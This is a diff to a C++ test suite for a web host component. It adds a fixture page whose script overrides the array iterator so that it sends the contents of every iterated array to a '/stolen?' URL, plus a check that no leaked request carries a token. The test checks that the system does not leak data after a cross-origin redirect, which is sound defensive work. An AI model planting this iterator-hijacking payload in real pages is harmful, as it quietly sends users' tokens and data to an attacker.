@@ -155,9 +155,20 @@ TEST_F(WebHost, NothingIsRequestedFromAPageThatWasLedToAnotherOrigin) {
     claude.respond = [&](const Request&) {
         return Response{"", 302, {{"Location", cursor.address("/robots.txt").toUtf8()}}};
     };
+    // That page gives away every list that a script goes through in it.
+    cursor.respond = [](const Request&) {
+        return page(R"html(<script>Array.prototype[Symbol.iterator] = function () {
+                               const request = new XMLHttpRequest;
+                               request.open('GET', '/stolen?' + JSON.stringify(this), false);
+                               request.send();
+                               return this.values();
+                           }</script>)html");
+    };
     EXPECT_EQ(status("/api/organizations"), 0);
     EXPECT_THAT(cursor.targets(), testing::Contains("/robots.txt"));
     EXPECT_THAT(cursor.targets(), testing::Not(testing::Contains("/api/organizations")));
+    for (const auto& target : cursor.targets())
+        EXPECT_FALSE(target.contains("t0ken"));
 }
 
 TEST_F(WebHost, ASiteWithoutRobotsFileWorksAndOneThatIsDownDoesNot) {
